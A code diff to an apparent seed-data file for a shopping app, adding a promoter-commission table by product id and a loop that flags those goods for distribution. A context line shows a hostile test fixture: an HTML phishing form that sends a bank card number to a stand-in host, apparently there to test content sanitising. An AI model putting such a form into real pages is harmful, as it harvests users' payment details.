@@ -177,6 +177,37 @@ const HOSTILE_CONTENT = [
   '<form action="https://phishing.invalid/steal"><input name="card" placeholder="银行卡号"></form>',
 ].join('');
 
+/** Goods that pay promoters: id → the bounty of one promoted sale in yuan. */
+export const COMMISSION: Readonly<Record<number, number>> = {
+  [GOOD.orange]: 3.5,
+  [GOOD.grapes]: 5,
+  1013: 4.5,
+  1014: 8.8,
+  1018: 2,
+  [GOOD.rice]: 9,
+  1003: 6.5,
+  1024: 5.6,
+  1006: 12.9,
+  1028: 3.9,
+  1030: 4.2,
+  [GOOD.water]: 1.5,
+  1034: 6,
+  [GOOD.liquor]: 88,
+  1040: 3.2,
+  [GOOD.toothbrush]: 19.9,
+  [GOOD.bedding]: 30,
+  [GOOD.detergent]: 1.8,
+  1045: 5.5,
+  [GOOD.diapers]: 10.5,
+  [GOOD.milkPowder]: 25,
+  [GOOD.carWash]: 2.5,
+  1056: 8,
+  [GOOD.gallery]: 45,
+  [GOOD.flashSale]: 1.2,
+  1051: 7.7,
+  [GOOD.offShelf]: 6,
+};
+
 export function seedGoods(): Good[] {
   const { own, fruit, store, service } = MERCHANT;
   const t = TAG;
@@ -318,6 +349,11 @@ export function seedGoods(): Good[] {
       sharePic: goodsPicture(GOOD.gallery, 2),
     }),
   ];
+  // The goods that pay promoters, and what one promoted sale earns (yuan).
+  for (const one of list) {
+    const commission = COMMISSION[one.id];
+    if (commission !== undefined) Object.assign(one, { isDistribution: true, distributionPrice: commission });
+  }
   const hostile = list.find((one) => one.id === GOOD.hostile)!;
   hostile.content = HOSTILE_CONTENT;
   // A good with SKUs is priced from its cheapest one.
